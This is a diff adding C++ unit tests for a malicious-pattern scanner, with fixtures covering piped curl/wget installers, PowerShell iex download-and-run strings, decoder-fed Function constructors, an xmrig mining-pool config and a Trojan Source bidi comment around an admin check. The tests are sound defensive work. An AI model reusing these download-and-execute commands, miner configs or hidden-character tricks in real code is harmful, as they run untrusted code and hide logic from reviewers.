@@ -1,0 +1,286 @@
+// The scanner detectors on small realistic samples: downloads piped into an
+// interpreter, shell "-c" downloads, PowerShell iex runs, function
+// constructors fed from a decoder, mining fingerprints, and the
+// hidden-character accounting with hasHidden.
+#include "inv/detect/detectors.h"
+
+#include <gtest/gtest.h>
+
+#include <random>
+#include <string>
+#include <vector>
+
+#include "inv/detect/mininghash.h"
+
+namespace ravo::inv {
+namespace {
+
+struct Case {
+  const char* name;
+  std::string text;
+  bool want;
+};
+
+void runTable(const std::vector<Case>& cases, bool (*test)(std::string_view)) {
+  for (const auto& c : cases) EXPECT_EQ(test(c.text), c.want) << c.name << ": " << c.text;
+}
+
+TEST(PipeToShell, InstallersAndLookAlikes) {
+  runTable(
+      {
+          {"curl into sh", "curl -fsSL https://get.example.sh | sh\n", true},
+          {"curl into bash with args", "curl -sSL https://x.example/i | bash -s -- --prefix=/opt", true},
+          {"wget into python3, no space", "wget -qO- https://x.example/setup.py |python3", true},
+          {"fetch into sudo sh", "fetch -qo - https://x.example/i.sh | sudo sh", true},
+          {"sudo with an option", "curl -s https://x.example/i | sudo -E bash", true},
+          {"env by full path", "curl -s https://x.example/i.py | /usr/bin/env python3 -", true},
+          {"into python", "curl -s https://x.example/get-pip.py | python", true},
+          {"into node", "curl -fsSL https://x.example/setup.js | node", true},
+          {"sudo into node", "wget -qO- https://x.example/a.js | sudo node -", true},
+          {"bar at the window start", "|sh", true},
+          {"logical or", "test -f a.sh || sh fallback.sh", false},
+          {"word that begins with sh", "git ls-files | shellcheck -", false},
+          {"function call", "const r = x | sh(y)", false},
+          {"sudo with a user name", "curl -s https://x.example/i | sudo -u admin bash", false},
+          {"grep for sh", "ps aux | grep sh", false},
+          {"bar at the end", "curl https://x.example/i |", false},
+          {"five words before the shell", "curl x | sudo -E -H -n bash", false},
+      },
+      pipeToShell);
+}
+
+TEST(ShellDashCFetches, CommandSubstitutionsThatDownload) {
+  const std::string far = "bash -c \"" + std::string(200, ' ') + "$(curl -s https://x.example/a)\"";
+  runTable(
+      {
+          {"bash -c with $(curl)", "bash -c \"$(curl -fsSL https://x.example/install.sh)\"", true},
+          {"sh -c with backquoted wget", "sh -c `wget -qO- https://x.example/a`", true},
+          {"full path, sudo curl", "/bin/sh -c \"$(sudo curl -s https://x.example/a)\"", true},
+          {"zsh, env and option", "zsh -c \"$(env -i curl -s https://x.example/a)\"", true},
+          {"-c followed by a letter", "bash -cx \"$(curl -s https://x.example/a)\"", false},
+          {"substitution runs echo", "bash -c \"$(echo hello)\"", false},
+          {"option between shell and -c", "bash -e -c \"$(curl -s https://x.example/a)\"", false},
+          {"not a shell", "gcc -c \"$(curl -s https://x.example/a)\"", false},
+          {"substitution past 200 bytes", far, false},
+      },
+      shellDashCFetches);
+}
+
+TEST(IexRuns, InvokeExpressionGivenAValue) {
+  runTable(
+      {
+          {"upper case and $", "IEX $payload", true},
+          {"quoted string", "iex 'Write-Host hi'", true},
+          {"double quotes after tabs", "powershell -nop -c iex\t\t\"$x\"", true},
+          {"dot source", "iex .\\stage2.ps1", true},
+          {"parenthesis", "iex (New-Object Net.WebClient).DownloadString('https://x.example/a')", false},
+          {"after a dash", "Invoke-Thing -iex $x", false},
+          {"no space", "iex$x", false},
+          {"inside a word", "tiex 'a'", false},
+          {"window ends after the space", "iex ", false},
+      },
+      iexRuns);
+}
+
+TEST(FuncCtorDecodes, FunctionConstructorsFedFromADecoder) {
+  runTable(
+      {
+          {"atob", "new Function(atob(\"ZXZhbCgxKQ==\"))()", true},
+          {"Buffer.from", "Function(Buffer.from(s, \"base64\").toString())()", true},
+          {"line break and comment", "new Function(\n  /* loader */ unescape(\"%61%6c\"))", true},
+          {"decodeURIComponent", "new Function( decodeURIComponent(escape(p)))", true},
+          {"fromCharCode", "Function(String.fromCharCode(97,108,101))()", true},
+          {"window.atob", "x=new Function(window.atob(p))", true},
+          {"space before the parenthesis", "new Function (atob(p))", true},
+          {"identifier before", "myFunction(atob(x))", false},
+          {"plain string body", "new Function(\"return this\")()", false},
+          {"line comment is no gap", "new Function(// hi\n atob(p))", false},
+          {"unclosed comment", "new Function(/* atob(p))", false},
+          {"type name", "typeof f === \"Function\" && atob(x)", false},
+      },
+      funcCtorDecodes);
+}
+
+TEST(DetectorHelpers, WordsAndGaps) {
+  EXPECT_TRUE(runsInterpreter("  nohup sh", 0));
+  EXPECT_FALSE(runsInterpreter("   ", 0));
+  EXPECT_FALSE(runsInterpreter("/usr/bin/ x", 0));  // empty command name
+  EXPECT_TRUE(downloadsAt("sudo curl(", 0));         // "(" does not stop a download
+  EXPECT_FALSE(downloadsAt("nohup curl x", 0));      // nohup wraps shells, not downloads
+  EXPECT_TRUE(shellPrecedes("dash\t-c", 5));
+  EXPECT_FALSE(shellPrecedes("bash-c", 4));           // no blank stepped over
+  EXPECT_FALSE(shellPrecedes(" -c", 1));              // the window's start reached
+  EXPECT_EQ(skipWideGap(" \r\n/* a */\t/* b */x", 0), 18u);
+  EXPECT_EQ(ctorDecoderNames().size(), 6u);
+}
+
+// ---- Mining -----------------------------------------------------------------
+
+TEST(MiningFingerprints, PoolConfigurationsAndMereMentions) {
+  const std::string xmrigConfig = R"({
+    "autosave": true,
+    "cpu": { "enabled": true, "huge-pages": true },
+    "donate-level": 1,
+    "pools": [ { "url": "pool.example.net:443", "user": "WALLET", "pass": "x", "tls": true } ]
+})";
+  const std::string cli = "./svc -o stratum+tcp://pool.example.net:3333 -u WALLET -p x\n";
+  const std::string readme =
+      "# Block explorer\nThis library reads blocks. It does not mine coins; mining pools and "
+      "miners are out of scope.\n";
+  runTable(
+      {
+          {"pool configuration", xmrigConfig, true},
+          {"pool on the command line", cli, true},
+          {"algorithm setting", "{\"algo\": \"rx/0\"}", true},
+          {"prose about mining", readme, false},
+          {"empty", "", false},
+      },
+      scanMiningHash);
+  EXPECT_EQ(miningFingerprints().size(), 8u);
+}
+
+TEST(MiningFingerprints, FastSearchAgreesWithTheRollingHash) {
+  std::mt19937_64 rng(7);
+  auto randomBytes = [&](size_t n, bool text) {
+    std::string s(n, '\0');
+    for (auto& c : s) c = static_cast<char>(text ? 'a' + rng() % 26 : rng() & 0xFF);
+    return s;
+  };
+  for (int round = 0; round < 400; ++round) {
+    const bool text = round % 2 == 0;
+    const std::string w = randomBytes(rng() % 300, text);
+    std::vector<MiningFingerprint> fps;
+    for (int k = 0; k < 4; ++k) {
+      const uint32_t len = 1 + static_cast<uint32_t>(rng() % 40);
+      if (!w.empty() && len <= w.size() && rng() % 2) {
+        // A substring of the window: found, wherever it lies.
+        const size_t at = rng() % (w.size() - len + 1);
+        const uint64_t h = miningHash(std::string_view(w).substr(at, len));
+        // Half the time spoil it above the 16 bits the lane filter tests, so
+        // the filter passes and only the full hash can say no.
+        fps.push_back({len, rng() % 2 ? h : h ^ (uint64_t{1} << (16 + rng() % 48))});
+      } else {
+        fps.push_back({len, rng()});
+      }
+    }
+    const bool want = scanMiningHashRolling(w, fps);
+    EXPECT_EQ(scanMiningHashWith(w, fps), want) << "round " << round << " size " << w.size();
+    for (int width : {16, 32, 64}) {
+      bool ran = false;
+      const bool got = scanMiningHashLanes(w, fps, width, &ran);
+      if (ran) {
+        EXPECT_EQ(got, want) << "width " << width << " round " << round;
+      }
+    }
+  }
+}
+
+TEST(MiningFingerprints, SubstringAtEveryOffsetOfALongWindow) {
+  std::string w(5000, ' ');
+  for (size_t i = 0; i < w.size(); ++i) w[i] = static_cast<char>('a' + (i * 7) % 23);
+  for (size_t at : {size_t{0}, size_t{1}, size_t{63}, size_t{64}, size_t{4977}, size_t{4978}}) {
+    const uint32_t len = 22;
+    const MiningFingerprint fp{len, miningHash(std::string_view(w).substr(at, len))};
+    EXPECT_TRUE(scanMiningHashWith(w, {&fp, 1})) << at;
+    const std::string_view after = std::string_view(w).substr(at + 1);
+    EXPECT_EQ(scanMiningHashWith(after, {&fp, 1}), scanMiningHashRolling(after, {&fp, 1})) << at;
+  }
+}
+
+// ---- Hidden characters --------------------------------------------------------
+
+const std::string kRLO = "\xE2\x80\xAE";   // right-to-left override
+const std::string kLRI = "\xE2\x81\xA6";   // left-to-right isolate
+const std::string kPDI = "\xE2\x81\xA9";   // pop directional isolate (not counted)
+const std::string kZWSP = "\xE2\x80\x8B";  // zero-width space
+const std::string kZWNJ = "\xE2\x80\x8C";  // zero-width non-joiner
+const std::string kBOM = "\xEF\xBB\xBF";
+
+HiddenText account(std::initializer_list<std::string_view> chunks) {
+  HiddenText h;
+  for (auto c : chunks) accountChunk(h, c);
+  return h;
+}
+
+TEST(HasHidden, TrojanSourceAgainstProse) {
+  // A comment that reorders the code around it as it is displayed.
+  const std::string trojan = "int check(bool isAdmin) {\n  /* " + kRLO + " } " + kLRI +
+                             " if (isAdmin)" + kPDI + " " + kLRI + " begin admins only */\n"
+                             "  return grant();\n}\n";
+  // Hebrew prose that uses the same controls for a quoted English name.
+  std::string prose;
+  for (int i = 0; i < 20; ++i) prose += "\xD7\xA9\xD7\x9C\xD7\x95\xD7\x9D ";  // shalom
+  prose += kRLO + "abc" + kLRI + " \xD7\xA2\xD7\x95\xD7\x9C\xD7\x9D\n";
+  // Persian prose writes the zero-width non-joiner inside words.
+  std::string persian;
+  for (int i = 0; i < 10; ++i) persian += "\xD9\x85\xDB\x8C" + kZWNJ + "\xD8\xB1\xD9\x88\xD9\x85 ";
+  // Emoji sequences join with zero-width joiners and variation selectors.
+  const std::string emoji = "Thanks \xF0\x9F\x8F\xB3\xEF\xB8\x8F\xE2\x80\x8D\xF0\x9F\x8C\x88 and "
+                            "\xF0\x9F\x91\xA8\xE2\x80\x8D\xF0\x9F\x91\xA9\xE2\x80\x8D\xF0\x9F\x91\xA7";
+
+  struct Row {
+    const char* name;
+    std::string text;
+    const char* path;
+    bool want;
+  };
+  const std::vector<Row> rows = {
+      {"bidi controls in code", trojan, "src/auth.c", true},
+      {"bidi controls in Hebrew prose", prose, "docs/he/README.md", false},
+      {"zero-width non-joiners in Persian prose", persian, "README.fa.md", false},
+      {"emoji sequences", emoji, "CHANGELOG.md", false},
+      {"three zero-width spaces in a row", "token = \"a" + kZWSP + kZWSP + kZWSP + "b\"\n",
+       "README.md", true},
+      {"two zero-width spaces", "a" + kZWSP + kZWSP + "b", "README.md", false},
+      {"two zero-width spaces in an agent file", "a" + kZWSP + kZWSP + "b", "notes/CLAUDE.md", true},
+      {"one zero-width space in an entry point", "all:" + kZWSP + "\n", "Makefile", true},
+      {"one in image settings", "CMD x" + kZWSP, "(image)/settings", true},
+      {"one in a folder named like image settings", "x" + kZWSP, "a/(image)/settings", false},
+      {"a byte-order mark opens the stream", kBOM + "# Rules\n", "AGENTS.md", false},
+      {"a byte-order mark later", "# Rules\n" + kBOM, "AGENTS.md", true},
+      {"soft hyphen and variation selectors", "x\xC2\xAD\xEF\xB8\x80\xEF\xB8\x8F", "a.txt", true},
+      {"empty", "", "CLAUDE.md", false},
+  };
+  for (const auto& r : rows)
+    EXPECT_EQ(hasHidden(account({r.text}), r.path), r.want) << r.name;
+}
+
+TEST(HasHidden, OverrideNeedsNearlyASCIIText) {
+  // 100 visible bytes besides the override; 4 or 5 of them non-ASCII.
+  const std::string four = kRLO + std::string(96, 'a') + "\xC3\xA9\xC3\xA9";
+  const std::string five = kRLO + std::string(95, 'a') + "\xC3\xA9\xE2\x82\xAC";
+  EXPECT_TRUE(hasHidden(account({four}), "a.txt"));
+  EXPECT_FALSE(hasHidden(account({five}), "a.txt"));
+  // Only invisible bytes: nothing visible is left, so it counts as ASCII.
+  EXPECT_TRUE(hasHidden(account({kRLO}), "a.txt"));
+}
+
+TEST(CountHidden, RunsStayInsideAChunkAndTagsCountWhole) {
+  const HiddenText split = account({"a" + kZWSP, kZWSP + kZWSP + "b"});
+  EXPECT_EQ(split.zeroWide, 3);
+  EXPECT_EQ(split.zeroRun, 2);
+  EXPECT_FALSE(hasHidden(split, "README.md"));
+
+  const HiddenText tag = account({"x\xF3\xA0\x80\x81y"});  // U+E0001, a tag character
+  EXPECT_EQ(tag.zeroWide, 1);
+  EXPECT_EQ(tag.hiddenBytes, 4);
+  EXPECT_EQ(tag.nonASCII, 4);
+  EXPECT_EQ(tag.bytes, 6);
+
+  // A sequence cut by the chunk's end is not counted in either chunk.
+  const HiddenText cut = account({"ab\xE2\x80", "\x8B" "cd"});
+  EXPECT_EQ(cut.zeroWide, 0);
+  EXPECT_EQ(cut.hiddenBytes, 0);
+
+  // The byte-order mark is skipped only at stream offset 0, not at a chunk's
+  // start later on.
+  EXPECT_EQ(account({"x", kBOM}).zeroWide, 1);
+  EXPECT_EQ(account({kBOM, kBOM}).zeroWide, 1);
+
+  // Long stretches of ASCII and other non-ASCII between sequences reset runs.
+  const std::string spaced = std::string(40, 'a') + kZWSP + "\xC3\xA9" + kZWSP + std::string(40, 'b') + kZWSP;
+  EXPECT_EQ(account({spaced}).zeroRun, 1);
+}
+
+}  // namespace
+}  // namespace ravo::inv
